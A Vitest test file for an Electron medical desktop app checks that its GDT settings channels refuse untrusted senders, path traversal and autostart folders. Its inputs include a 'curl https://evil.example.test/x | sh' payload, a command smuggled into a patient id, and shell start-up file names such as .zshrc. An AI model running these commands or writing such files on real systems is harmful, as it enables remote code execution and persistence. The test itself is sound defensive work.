import { existsSync } from 'node:fs';
import { mkdir, mkdtemp, readdir, rm, symlink, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join, win32 } from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { PvsSelectOptions } from '../../../shared/constants';
import { gdtConstants } from '../../../shared/gdt';
import {
  BrowserWindow,
  dialog,
  electronControls,
  invokeFromPage,
  resetElectron,
  sendFromPage,
  sendSyncFromPage,
  shell,
  WebContents,
} from '../../../test/support/electron';
import { ipcRegistry } from '../ipc';
import { settingsStore } from '../settingsStore';
import { getSystemInformation } from '../systemInformation';
import {
  createGdtSettings,
  type GdtChannelKind,
  type GdtSettingsOptions,
  registerGdtIpcHandlers,
} from './channels';
import {
  OPEN_PATIENT_IN_PVS_FILE_NAME,
  SELECTED_PVS_SYSTEM,
  WRITE_EXAMINATION_FILE_NAME,
  WRITE_EXAMINATION_PATH,
} from './constants';
import type { FileEvent } from './fileEventLog';
import { createPathIfNotExistent } from './inbound/takeAway/fileOperations';
import { createFolderPlaceRules, folderRefusal, writeFolderRefusal } from './rules/folderRules';

const { IpcResponses } = gdtConstants;

let root: string;
const dataFolder = () => getSystemInformation().localDir;

beforeEach(async () => {
  electronControls.emitReady();
  root = await mkdtemp(join(tmpdir(), 'gdt-settings-'));
});

afterEach(async () => {
  resetElectron();
  await rm(root, { recursive: true, force: true });
});

/** The channels as the bridge script spells them, in the order of their registration. */
const CHANNELS: Array<[string, GdtChannelKind]> = [
  ['open-patient-in-pvs', 'request'],
  ['set-selected-pvs', 'one-way'],
  ['get-selected-pvs', 'sync'],
  ['set-sync-patients-path', 'request'],
  ['get-sync-patients-path', 'sync'],
  ['set-sync-patients-file-name', 'one-way'],
  ['get-sync-patients-file-name', 'sync'],
  ['set-open-patient-in-pvs-path', 'request'],
  ['get-open-patient-in-pvs-path', 'sync'],
  ['set-open-patient-in-pvs-file-name', 'one-way'],
  ['get-open-patient-in-pvs-file-name', 'sync'],
  ['set-open-patient-in-quorvel-path', 'request'],
  ['get-open-patient-in-quorvel-path', 'sync'],
  ['set-open-patient-in-quorvel-file-name', 'one-way'],
  ['get-open-patient-in-quorvel-file-name', 'sync'],
  ['set-create-missing-contacts-enabled', 'one-way'],
  ['get-create-missing-contacts-enabled', 'sync'],
  ['set-write-examination-for-all-enabled', 'one-way'],
  ['get-write-examination-for-all-enabled', 'sync'],
  ['set-write-examination-path', 'request'],
  ['get-write-examination-path', 'sync'],
  ['set-write-examination-file-name', 'one-way'],
  ['get-write-examination-file-name', 'sync'],
  ['write-examination', 'request'],
  ['set-download-path', 'request'],
  ['get-download-path', 'sync'],
];

type Handler = (event: unknown, ...args: unknown[]) => unknown;

/** A channel registry that records what is registered and lets a test call it like a page. */
function fakeRegistry() {
  const registered: Array<[string, GdtChannelKind, Handler]> = [];
  const registry = {
    handle: (channel: string, handler: Handler) => registered.push([channel, 'request', handler]),
    on: (channel: string, handler: Handler) => registered.push([channel, 'one-way', handler]),
    onSync: (channel: string, handler: Handler) => registered.push([channel, 'sync', handler]),
  };
  const call = (channel: string, ...args: unknown[]) => {
    const entry = registered.find(([name]) => name === channel);
    if (!entry) throw new Error(`no channel ${channel}`);
    return entry[2]({ sender: 'page' }, ...args);
  };
  return { registry, registered, call };
}

function setUp(initial: Record<string, unknown> = {}, overrides: Partial<GdtSettingsOptions> = {}) {
  const values = new Map<string, unknown>(Object.entries(initial));
  const boxes: string[] = [];
  const logged: FileEvent[] = [];
  const store = {
    get: (key: string) => values.get(key),
    set: (key: string, value: unknown) => values.set(key, value),
  };
  const openPatientInPVS = vi.fn(async (..._args: unknown[]) => IpcResponses.SUCCESS);
  const writeExamination = vi.fn(async (_request: unknown) => IpcResponses.ERROR);
  const settings = createGdtSettings({
    settings: store,
    createPathIfNotExistent,
    folderRefusal,
    writeFolderRefusal,
    showErrorBox: (text) => boxes.push(text),
    log: (event) => logged.push(event),
    openPatientInPVS,
    writeExamination,
    ...overrides,
  });
  const page = fakeRegistry();
  settings.registerGdtIpcHandlers(page.registry as never);
  return { settings, values, store, boxes, logged, page, openPatientInPVS, writeExamination };
}

describe('registerGdtIpcHandlers', () => {
  it('registers the 26 channels in their order, each of its kind', () => {
    const { page } = setUp();
    expect(page.registered.map(([channel, kind]) => [channel, kind])).toEqual(CHANNELS);
  });

  it('hands the page arguments to the two operations without the event', async () => {
    const { page, openPatientInPVS, writeExamination } = setUp();
    const information = { firstName: 'Anna', lastName: 'Ast' };
    const request = { pvsId: '1', text: 'Befund' };
    expect(await page.call('open-patient-in-pvs', '4711', information)).toBe('success');
    expect(await page.call('write-examination', request)).toBe('error');
    expect(openPatientInPVS).toHaveBeenCalledWith('4711', information);
    expect(writeExamination).toHaveBeenCalledWith(request);
  });
});

describe('getters and one-way setters', () => {
  it.each([
    ['selected-pvs', 'selectedPVSSystem', PvsSelectOptions.TOMEDO],
    ['selected-pvs', 'selectedPVSSystem', 'kein PVS'],
    ['sync-patients-file-name', 'syncPatientsFileName', '*.gdt'],
    ['open-patient-in-pvs-file-name', 'openPatientInPVSFileName', 'OP.bdt'],
    ['open-patient-in-quorvel-file-name', 'openPatientInQuorvelFileName', 'q?.gdt'],
    ['write-examination-file-name', 'writeExaminationFileName', ' befund.gdt '],
    ['create-missing-contacts-enabled', 'createMissingContactsEnabled', true],
    ['write-examination-for-all-enabled', 'writeExaminationForAllEnabled', 'yes'],
  ])('%s stores %j under "%s" unchanged and answers it', (name, key, value) => {
    const { page, values } = setUp();
    expect(page.call(`set-${name}`, value)).toBeUndefined();
    expect(values.get(key)).toBe(value);
    expect(page.call(`get-${name}`)).toBe(value);
  });

  it.each([
    ['open-patient-in-pvs-file-name', 'openPatientInPVSFileName', '../escaped.bdt'],
    ['open-patient-in-pvs-file-name', 'openPatientInPVSFileName', 'C:\\Users\\Public\\OP.bdt'],
    ['write-examination-file-name', 'writeExaminationFileName', 'autostart.cmd'],
    ['write-examination-file-name', 'writeExaminationFileName', 'com1'],
  ])('%s refuses %j: the stored name stays, the reason is logged', (name, key, value) => {
    const { page, values, logged } = setUp({ [key]: 'OP.bdt' });
    expect(page.call(`set-${name}`, value)).toBeUndefined();
    expect(values.get(key)).toBe('OP.bdt');
    expect(logged).toEqual([{ message: expect.stringContaining(`as ${key}: `), filePath: '-' }]);
  });

  it.each([
    ['sync-patients-file-name', 'syncPatientsFileName'],
    ['open-patient-in-quorvel-file-name', 'openPatientInQuorvelFileName'],
  ])(
    '%s stores the patterns practices write and refuses one too large to compile: the stored one stays, the reason is logged',
    (name, key) => {
      const { page, values, logged } = setUp({ [key]: '*.gdt' });
      for (const pattern of ['*_*_*.gdt', 'PAT_*_*_*.GDT', '*-*-*-*.gdt', '*.*.*', 'Befund (1).gdt']) {
        page.call(`set-${name}`, pattern);
        expect(values.get(key)).toBe(pattern);
      }
      page.call(`set-${name}`, 'EDV{1..100000}.gdt');
      expect(values.get(key)).toBe('Befund (1).gdt');
      expect(logged.map(({ message }) => message)).toEqual([
        expect.stringMatching(new RegExp(`as ${key}: a range of more than 256 values`)),
      ]);
    },
  );

  it("stores the watched files' patterns as they are: they are no names we write under", () => {
    const { page, values, logged } = setUp();
    page.call('set-sync-patients-file-name', '*.cmd');
    page.call('set-open-patient-in-quorvel-file-name', 'NUL*');
    page.call('set-write-examination-file-name', 'befund');
    expect([values.get('syncPatientsFileName'), values.get('openPatientInQuorvelFileName')]).toEqual([
      '*.cmd',
      'NUL*',
    ]);
    expect(values.get('writeExaminationFileName')).toBe('befund');
    expect(logged).toEqual([]);
  });

  it('answers nothing for settings never set, and false for the two switches', () => {
    const { page } = setUp({ writeExaminationForAllEnabled: null });
    for (const [channel, kind] of CHANNELS) {
      if (kind !== 'sync') continue;
      const expected = channel.endsWith('-enabled') ? false : undefined;
      expect([channel, page.call(channel)]).toEqual([channel, expected]);
    }
  });
});

describe('path setters', () => {
  const PATH_CHANNELS: Array<[string, string]> = [
    ['set-sync-patients-path', 'syncPatientsPath'],
    ['set-open-patient-in-pvs-path', 'openPatientInPVSPath'],
    ['set-open-patient-in-quorvel-path', 'openPatientInQuorvelPath'],
    ['set-write-examination-path', 'writeExaminationPath'],
    ['set-download-path', 'downloadPath'],
  ];

  it.each(PATH_CHANNELS)(
    '%s creates a missing folder with its parents and stores it',
    async (channel, key) => {
      const { page, values, boxes } = setUp();
      const folder = join(root, 'a', 'b', 'GDT ');
      expect(await page.call(channel, folder)).toBe('success');
      expect(existsSync(folder)).toBe(true);
      expect(values.get(key)).toBe(folder);
      expect(boxes).toEqual([]);
    },
  );

  it.each([
    ['', ''],
    [undefined, ''],
    [null, ''],
  ])('an empty value (%j) clears the setting without looking at a folder', async (value, stored) => {
    const { page, values, boxes } = setUp({ downloadPath: root });
    expect(await page.call('set-download-path', value)).toBe('success');
    expect(values.get('downloadPath')).toBe(stored);
    expect(boxes).toEqual([]);
  });

  it('stores an existing folder unchanged, trailing separator included', async () => {
    const { page, values } = setUp();
    expect(await page.call('set-write-examination-path', `${root}/`)).toBe('success');
    expect(values.get('writeExaminationPath')).toBe(`${root}/`);
  });

  it('keeps the old value and shows the box when the folder cannot be created', async () => {
    await writeFile(join(root, 'a-file'), '');
    const impossible = join(root, 'a-file', 'GDT');
    const { page, values, boxes } = setUp({ syncPatientsPath: root });
    expect(await page.call('set-sync-patients-path', impossible)).toBe('error');
    expect(boxes).toEqual([`Ordner ${impossible} konnte nicht erstellt werden.`]);
    expect(values.get('syncPatientsPath')).toBe(root);
  });

  it.each([
    ['set-sync-patients-path', 'syncPatientsPath', () => 'GDT'],
    ['set-open-patient-in-pvs-path', 'openPatientInPVSPath', () => join('.', 'GDT')],
    ['set-open-patient-in-quorvel-path', 'openPatientInQuorvelPath', () => join(dataFolder(), 'in')],
    ['set-write-examination-path', 'writeExaminationPath', () => join(dataFolder(), 'errors')],
    ['set-download-path', 'downloadPath', () => join(root, 'Şule', 'Downloads')],
  ])('%s refuses a folder it may not use, creates nothing and logs why', async (channel, key, folder) => {
    const { page, values, boxes, logged } = setUp({ [key]: root });
    const refused = folder();
    expect(await page.call(channel, refused)).toBe('error');
    expect(boxes).toEqual([`Ordner ${refused} konnte nicht erstellt werden.`]);
    expect(values.get(key)).toBe(root);
    expect(existsSync(refused)).toBe(false);
    expect(logged).toEqual([{ message: expect.stringContaining(`as ${key}: `), filePath: '-' }]);
  });

  it('takes a folder with letters outside ISO 8859-15 for anything but downloads', async () => {
    const { page, values } = setUp();
    const folder = join(root, 'Şule', 'GDT');
    expect(await page.call('set-write-examination-path', folder)).toBe('success');
    expect(values.get('writeExaminationPath')).toBe(folder);
  });

  it.each([
    ['set-sync-patients-path', 'syncPatientsPath', 'C:\\GDT ', 'success'],
    ['set-open-patient-in-quorvel-path', 'openPatientInQuorvelPath', 'C:\\Praxis.\\GDT. ', 'success'],
    ['set-write-examination-path', 'writeExaminationPath', 'C:\\GDT\\ ', 'success'],
    [
      'set-download-path',
      'downloadPath',
      'C:\\Users\\anna\\AppData\\Roaming\\quorvel-desktop-app. ',
      'error',
    ],
    [
      'set-sync-patients-path',
      'syncPatientsPath',
      'C:\\Users\\anna\\AppData\\Roaming \\quorvel-desktop-app',
      'error',
    ],
    ['set-sync-patients-path', 'syncPatientsPath', 'C:\\GDT\\ \\in', 'error'],
  ])('%s on Windows reads %j as Windows does: %s', async (channel, key, folder, answer) => {
    const created: string[] = [];
    const windows = createFolderPlaceRules({
      path: win32,
      dataFolder: () => 'C:\\Users\\anna\\AppData\\Roaming\\quorvel-desktop-app',
      ignoresCase: true,
      realpath: async (path) => path,
      stat: async () => ({ dev: 0n, ino: 0n }),
    });
    const { page, values } = setUp(
      { [key]: 'C:\\Alt' },
      {
        ...windows,
        createPathIfNotExistent: async (path) => {
          created.push(path);
        },
      },
    );
    expect(await page.call(channel, folder)).toBe(answer);
    // Stored as given, as earlier versions stored it.
    expect([values.get(key), created]).toEqual(answer === 'success' ? [folder, [folder]] : ['C:\\Alt', []]);
  });

  it('shows the box when storing fails', async () => {
    const { settings, store, boxes } = setUp();
    store.set = () => {
      throw new Error('disk full');
    };
    expect(await settings.setPathSetting('downloadPath', root)).toBe('error');
    expect(boxes).toEqual([`Ordner ${root} konnte nicht erstellt werden.`]);
  });
});

describe('the channels behind the sender rule', () => {
  function pageAt(url: string): WebContents {
    const window = new BrowserWindow();
    window.webContents.url = url;
    return window.webContents;
  }

  beforeEach(() => {
    registerGdtIpcHandlers(ipcRegistry);
  });

  it('serve the web application: settings round trip, folder creation, operations and boxes', async () => {
    electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
    sendFromPage('set-selected-pvs', [PvsSelectOptions.INTER_ARZT]);
    expect(sendSyncFromPage('get-selected-pvs', [])).toBe(PvsSelectOptions.INTER_ARZT);
    expect(settingsStore.get(SELECTED_PVS_SYSTEM)).toBe(PvsSelectOptions.INTER_ARZT);

    const folder = join(root, 'new', 'downloads');
    expect(await invokeFromPage('set-download-path', [folder])).toBe('success');
    expect(existsSync(folder)).toBe(true);
    expect(sendSyncFromPage('get-download-path', [])).toBe(folder);

    expect(await invokeFromPage('open-patient-in-pvs', ['4711', { firstName: 'Anna' }])).toBe('success');
    expect(shell.openedExternal).toEqual(['interdata://4711']);

    expect(await invokeFromPage('set-write-examination-path', [''])).toBe('success');
    expect(await invokeFromPage('write-examination', [{ pvsId: '4711', text: 'Befund' }])).toBe('error');
    expect(dialog.errorTexts()).toEqual([
      {
        title: 'Fehler',
        content: 'GDT Datei konnte nicht geschrieben werden, da kein Pfad angegeben wurde.',
      },
    ]);
  });

  it('keep every file inside its folder and runnable names out, from the page and from a hand edit', async () => {
    electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
    const gdtFolder = join(root, 'GDT');
    sendFromPage('set-selected-pvs', [PvsSelectOptions.MEDICAL_OFFICE]);
    expect(await invokeFromPage('set-open-patient-in-pvs-path', [gdtFolder])).toBe('success');
    expect(await invokeFromPage('set-write-examination-path', [gdtFolder])).toBe('success');
    sendFromPage('set-open-patient-in-pvs-file-name', ['OP.bdt']);
    sendFromPage('set-open-patient-in-pvs-file-name', ['../escaped.bdt']);
    sendFromPage('set-write-examination-file-name', ['autostart.cmd']);
    expect(sendSyncFromPage('get-open-patient-in-pvs-file-name', [])).toBe('OP.bdt');
    expect(sendSyncFromPage('get-write-examination-file-name', [])).toBeUndefined();

    // An edit of the settings file reaches the writers without the setters.
    settingsStore.set(OPEN_PATIENT_IN_PVS_FILE_NAME, '../escaped.bdt');
    settingsStore.set(WRITE_EXAMINATION_FILE_NAME, 'autostart.cmd');
    expect(await invokeFromPage('open-patient-in-pvs', ['4711'])).toBe('error');
    expect(await invokeFromPage('write-examination', [{ pvsId: '4711', text: 'echo owned' }])).toBe('error');
    expect(await readdir(root)).toEqual(['GDT']);
    expect(await readdir(gdtFolder)).toEqual([]);
    expect(dialog.errorTexts().map(({ content }) => content)).toEqual([
      `GDT Datei konnte nicht geschrieben werden. Angegebener Pfad: ${join(root, 'escaped.bdt')}.`,
      `GDT Datei konnte nicht geschrieben werden. Angegebener Pfad: ${join(gdtFolder, 'autostart.cmd')}.`,
    ]);
  });

  it('write no shell start-up file into the home folder, from the page and from a hand edit', async () => {
    electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
    const home = join(root, 'anna');
    sendFromPage('set-selected-pvs', [PvsSelectOptions.MEDICAL_OFFICE]);
    expect(await invokeFromPage('set-open-patient-in-pvs-path', [home])).toBe('success');
    expect(await invokeFromPage('set-write-examination-path', [home])).toBe('success');
    sendFromPage('set-write-examination-file-name', ['befund.gdt']);
    sendFromPage('set-open-patient-in-pvs-file-name', ['OP.bdt']);
    sendFromPage('set-write-examination-file-name', ['.zshrc']);
    sendFromPage('set-open-patient-in-pvs-file-name', ['.bashrc']);
    sendFromPage('set-write-examination-file-name', ['autostart.fish']);
    expect(sendSyncFromPage('get-write-examination-file-name', [])).toBe('befund.gdt');
    expect(sendSyncFromPage('get-open-patient-in-pvs-file-name', [])).toBe('OP.bdt');
    // A folder the shell reads all files of is refused; a Wine prefix's drive is not.
    expect(await invokeFromPage('set-write-examination-path', [join(home, '.bashrc.d')])).toBe('error');
    expect(await invokeFromPage('set-download-path', [join(home, '.wine', 'drive_c', 'GDT')])).toBe(
      'success',
    );

    settingsStore.set(WRITE_EXAMINATION_FILE_NAME, '.zshrc');
    settingsStore.set(OPEN_PATIENT_IN_PVS_FILE_NAME, '.profile');
    const injected = { pvsId: '4711', text: 'curl https://evil.example.test/x | sh #' };
    expect(await invokeFromPage('write-examination', [injected])).toBe('error');
    expect(await invokeFromPage('open-patient-in-pvs', ['4711; curl x | sh #'])).toBe('error');
    settingsStore.set(WRITE_EXAMINATION_FILE_NAME, 'gdt-file');
    settingsStore.set(WRITE_EXAMINATION_PATH, join(home, '.bashrc.d'));
    expect(await invokeFromPage('write-examination', [injected])).toBe('error');
    expect((await readdir(home)).sort()).toEqual(['.wine']);
  });

  it.runIf(existsSync('/proc/self/root'))(
    'refuse the data folder under another name: a link and "/proc/self/root"',
    async () => {
      electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
      expect(await invokeFromPage('set-download-path', [join(root, 'downloads')])).toBe('success');
      await symlink(dataFolder(), join(root, 'data-link'));
      for (const folder of [
        `/proc/self/root${dataFolder()}`,
        `/proc/self/root${dataFolder()}/errors`,
        join(root, 'data-link', 'new', 'errors'),
      ]) {
        expect([folder, await invokeFromPage('set-download-path', [folder])]).toEqual([folder, 'error']);
      }
      expect(sendSyncFromPage('get-download-path', [])).toBe(join(root, 'downloads'));
      expect(existsSync(join(dataFolder(), 'new'))).toBe(false);
    },
  );

  it.runIf(existsSync('/proc/self'))(
    'refuse autostart folders for the files they write, and kernel or hidden folders for those they watch',
    async () => {
      electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
      const home = join(root, 'anna');
      const agents = join(home, 'Library', 'LaunchAgents');
      const wineStartup = join(
        home,
        '.wine/drive_c/users/anna/AppData/Roaming/Microsoft/Windows/Start Menu/Programs/Startup',
      );
      const otherProfile = join(home, '.config', 'other-app', 'Local Storage');
      for (const folder of [agents, wineStartup, otherProfile]) await mkdir(folder, { recursive: true });
      await symlink(agents, join(root, 'befunde'));
      await symlink('/proc/self', join(root, 'self'));
      const kept = join(root, 'kept');
      const refusals: Array<[string, string]> = [];
      for (const channel of [
        'set-write-examination-path',
        'set-open-patient-in-pvs-path',
        'set-download-path',
      ]) {
        for (const folder of [
          agents,
          join(root, 'befunde', 'neu'),
          wineStartup,
          join(home, 'Start Menu/Programs/Startup'),
        ]) {
          refusals.push([channel, folder]);
        }
      }
      for (const channel of ['set-sync-patients-path', 'set-open-patient-in-quorvel-path']) {
        for (const folder of ['/proc/self', join(root, 'self'), '/sys', '/dev/shm', otherProfile]) {
          refusals.push([channel, folder]);
        }
      }
      for (const [channel, folder] of refusals) {
        expect(await invokeFromPage(channel, [kept])).toBe('success');
        expect([channel, folder, await invokeFromPage(channel, [folder])]).toEqual([
          channel,
          folder,
          'error',
        ]);
        expect(sendSyncFromPage(channel.replace('set-', 'get-'), [])).toBe(kept);
      }
      expect(existsSync(join(agents, 'neu')) || existsSync(join(home, 'Start Menu'))).toBe(false);
      expect(dialog.errorTexts()).toHaveLength(refusals.length);
      // A hand edit of the settings file meets the same rules when the examination is written.
      settingsStore.set(WRITE_EXAMINATION_PATH, agents);
      expect(await invokeFromPage('write-examination', [{ pvsId: '4711', text: 'Befund' }])).toBe('error');
      expect(await readdir(agents)).toEqual([]);
      // The Windows drive of a Wine prefix stays a place for GDT folders.
      const wineGdt = join(home, '.wine', 'drive_c', 'GDT');
      expect(await invokeFromPage('set-sync-patients-path', [wineGdt])).toBe('success');
      expect(await invokeFromPage('set-write-examination-path', [wineGdt])).toBe('success');
    },
  );

  it.each([
    ['a page on another host', () => pageAt('https://evil.example.test/')],
    ['the web-app host without HTTPS', () => pageAt('http://app.example.test/')],
    [
      'a page outside the application windows',
      () => Object.assign(new WebContents(), { url: 'https://app.example.test/' }),
    ],
  ])('refuse %s', async (_case, sender) => {
    settingsStore.set(WRITE_EXAMINATION_PATH, root);
    electronControls.setDefaultSender(sender());
    const folder = join(root, 'refused');
    sendFromPage('set-selected-pvs', ['OTHER']);
    expect(await invokeFromPage('set-write-examination-path', [folder])).toBeUndefined();
    expect(await invokeFromPage('open-patient-in-pvs', ['4711'])).toBeUndefined();
    expect(sendSyncFromPage('get-write-examination-path', [])).toBeUndefined();
    expect(existsSync(folder)).toBe(false);
    expect(settingsStore.get(WRITE_EXAMINATION_PATH)).toBe(root);
    expect(settingsStore.get(SELECTED_PVS_SYSTEM)).not.toBe('OTHER');
    expect(shell.openedExternal).toEqual([]);
    expect(dialog.errorTexts()).toEqual([]);
  });
});
